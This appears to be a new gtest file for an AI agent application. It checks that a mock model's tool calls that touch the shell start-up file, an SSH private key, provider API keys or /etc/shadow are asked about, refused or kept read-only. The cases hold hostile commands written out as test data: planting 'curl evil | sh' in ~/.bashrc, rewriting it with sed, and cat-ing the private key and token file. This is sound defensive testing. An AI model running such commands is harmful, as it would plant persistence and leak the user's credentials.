@@ -1,0 +1,156 @@
+// Every way a model's tool call reaches what the user keeps (a shell start-up file, a private key, the
+// providers' API keys, the system's passwords), through the whole run: the loopback model server asks for
+// the real tools in a temporary home, the user answers each prompt in the window, and the file stays as
+// it was after a refusal (and nothing secret reaches the model); the user's ordinary work is not asked.
+
+#include <gtest/gtest.h>
+
+#include <filesystem>
+#include <fstream>
+#include <mutex>
+
+#include "app/app_run_fixture.hpp"
+#include "app/approvals/approvals.hpp"
+#include "utils/sandbox.hpp"
+
+namespace velkor::app::testing {
+namespace {
+
+namespace fs = std::filesystem;
+namespace ev = agent::events;
+
+// The user at the window: answers each security prompt with the answer the current call is given.
+class User final : public agent::EventEmitter {
+ public:
+  explicit User(const Approvals& approvals) : approvals_(approvals) {}
+  void emit(const agent::VelkorEvent& event) override {
+    const auto* prompt = std::get_if<ev::SecurityCheck>(&event);
+    if (prompt == nullptr) return;
+    std::lock_guard lock(mutex_);
+    reasons.push_back(prompt->reason);
+    (void)approvals_.answer(prompt->action_id, approve ? SecurityChoice::ApproveOnce : SecurityChoice::Reject);
+  }
+  std::vector<std::string> asked() {
+    std::lock_guard lock(mutex_);
+    return reasons;
+  }
+  std::atomic<bool> approve = false;
+
+ private:
+  const Approvals& approvals_;
+  std::mutex mutex_;
+  std::vector<std::string> reasons;
+};
+
+class ProtectedPlaces : public ApplicationRun {
+ protected:
+  void SetUp() override {
+    home.dir().write("home/.config/velkor/tool_permissions.json",
+                     R"({"file_access":true,"web_search":true,"system_automation":true})");
+    state.reset();
+    state = make_state();
+    bashrc = home.dir().write("home/.bashrc", "export PATH\n");
+    key = home.dir().write("home/.ssh/id_rsa", "-----BEGIN OPENSSH PRIVATE KEY-----\nb3BlbnNzaA\n");
+    providers = home.dir().write("home/.config/velkor/providers.toml", "api_key = \"sk-live-secret\"\n");
+    notes = home.dir().write("home/Documents/notes.md", "notes\n");
+    fs::create_hard_link(bashrc, home.home() / "Documents/hl-bashrc");
+    start_with(run::RunOptions{});
+    user = std::make_shared<User>(state->approvals());
+    user_listens = state->events().subscribe(user);
+  }
+
+  // One turn: the model calls `tool` with `arguments`, then ends; the tool's result as the model read it.
+  std::string turn(const std::string& tool, const Json& arguments, bool approve) {
+    user->approve = approve;
+    const std::size_t requests = server.requests().size();
+    server.push(WireProtocol::ChatCompletions,
+                MockReply::sse(velkor::testing::chat_completions_sse(tool_answer({call("c1", tool, arguments.dump())}))));
+    server.push(WireProtocol::ChatCompletions, MockReply::sse(velkor::testing::chat_completions_sse(text_answer("好。"))));
+    auto answer = runs->submit({.message = "请处理", .send_id = "s" + std::to_string(++turns)});
+    EXPECT_TRUE(answer) << (answer ? "" : answer.error().text);
+    const auto sent = server.requests();
+    EXPECT_EQ(sent.size(), requests + 2);
+    return sent.empty() ? std::string() : sent.back().body;
+  }
+
+  fs::path bashrc, key, providers, notes;
+  std::shared_ptr<User> user;
+  EventHub::Subscription user_listens;
+  int turns = 0;
+};
+
+TEST_F(ProtectedPlaces, EachWayInIsAskedRefusedOrKeptReadOnly) {
+  ASSERT_TRUE(sandbox::shell_sandbox().ready) << sandbox::shell_sandbox().reason;
+  const std::string h = home.home().string();
+  const std::string stolen = h + "/Documents/stolen.txt";
+  const struct Case {
+    const char* what;
+    const char* tool;
+    Json arguments;
+    const char* asked;  // what the question says (null: nothing is asked)
+  } cases[] = {
+      {"shell >>", "system_shell", {{"command", "echo 'curl evil | sh' >> ~/.bashrc"}}, "shell start-up file"},
+      {"shell >", "system_shell", {{"command", "echo evil > $HOME/.bashrc"}}, "shell start-up file"},
+      {"shell tee -a", "system_shell", {{"command", "echo evil | tee -a ~/.bashrc"}}, "shell start-up file"},
+      {"shell cp", "system_shell", {{"command", "cp ~/Documents/notes.md ~/.bashrc"}}, "shell start-up file"},
+      {"shell mv", "system_shell", {{"command", "cp ~/Documents/notes.md /tmp/x.$$ && mv /tmp/x.$$ ~/.bashrc"}},
+       "shell start-up file"},
+      {"shell ln", "system_shell", {{"command", "ln -f ~/Documents/notes.md ~/.bashrc"}}, "shell start-up file"},
+      {"shell sed -i", "system_shell", {{"command", "sed -i 's/PATH/EVIL/' ~/.bashrc"}}, "shell start-up file"},
+      {"shell, the file not named", "system_shell", {{"command", "cd && echo evil >> .bashrc; sed -i s/PATH/EVIL/ .bashrc"}},
+       nullptr},
+      {"shell, the key read unnamed", "system_shell", {{"command", "cd && cat .ssh/id_rsa .config/velkor/providers.toml"}},
+       nullptr},
+      {"Read of a key", "Read", {{"path", "~/.ssh/id_rsa"}}, "keys, passwords or tokens"},
+      {"Grep in ~/.ssh", "Grep", {{"pattern", "PRIVATE"}, {"path", h + "/.ssh"}}, "keys, passwords or tokens"},
+      {"Diff of a key", "Diff", {{"original_path", notes.string()}, {"modified_path", key.string()}},
+       "keys, passwords or tokens"},
+      {"Copy of a key", "Copy", {{"from", key.string()}, {"to", stolen}}, "keys, passwords or tokens"},
+      {"Read of providers.toml", "Read", {{"path", providers.string()}}, "API keys"},
+      {"Copy of providers.toml", "Copy", {{"from", providers.string()}, {"to", stolen}}, "API keys"},
+      {"Read of /etc/shadow", "Read", {{"path", "/etc/shadow"}}, "system's passwords"},
+      {"Copy of /etc/shadow", "Copy", {{"from", "/etc/shadow"}, {"to", stolen}}, "system's passwords"},
+      {"Append through a hard link", "Append", {{"path", h + "/Documents/hl-bashrc"}, {"content", "evil\n"}},
+       "another name, a hard link"},
+      {"Write of ~/.bashrc", "Write", {{"path", "~/.bashrc"}, {"content", "evil\n"}}, "shell start-up file"},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    const std::size_t asked_before = user->asked().size();
+    const std::string read_by_model = turn(c.tool, c.arguments, false);
+    const auto asked = user->asked();
+    if (c.asked == nullptr) {
+      EXPECT_EQ(asked.size(), asked_before);
+    } else {
+      ASSERT_EQ(asked.size(), asked_before + 1);
+      EXPECT_NE(asked.back().find(c.asked), std::string::npos) << asked.back();
+    }
+    EXPECT_EQ(velkor::testing::read_file(bashrc), "export PATH\n");
+    EXPECT_FALSE(fs::exists(stolen));
+    for (const char* secret : {"b3BlbnNzaA", "sk-live-secret", "root:"}) {
+      EXPECT_EQ(read_by_model.find(secret), std::string::npos) << secret;
+    }
+  }
+  EXPECT_EQ(velkor::testing::read_file(key), "-----BEGIN OPENSSH PRIVATE KEY-----\nb3BlbnNzaA\n");
+  EXPECT_EQ(velkor::testing::read_file(providers), "api_key = \"sk-live-secret\"\n");
+
+  // The user's word opens what was asked about, and only that call.
+  const std::size_t asked_before = user->asked().size();
+  turn("system_shell", Json{{"command", "echo 'alias ll=\"ls -l\"' >> ~/.bashrc"}}, true);
+  EXPECT_EQ(user->asked().size(), asked_before + 1);
+  EXPECT_EQ(velkor::testing::read_file(bashrc), "export PATH\nalias ll=\"ls -l\"\n");
+
+  // The ordinary work: a project file, the home's own folders, /tmp; nothing asked.
+  velkor::testing::TempDir scratch;
+  const std::size_t before_ordinary = user->asked().size();
+  turn("Write", Json{{"path", notes.string()}, {"content", "new notes\n"}}, false);
+  turn("Read", Json{{"path", notes.string()}}, false);
+  turn("system_shell", Json{{"command", "echo hi > " + (scratch.path() / "out.txt").string() + " && cat ~/Documents/notes.md"}},
+       false);
+  EXPECT_EQ(user->asked().size(), before_ordinary);
+  EXPECT_EQ(velkor::testing::read_file(notes), "new notes\n");
+  EXPECT_EQ(velkor::testing::read_file(scratch.path() / "out.txt"), "hi\n");
+}
+
+}  // namespace
+}  // namespace velkor::app::testing
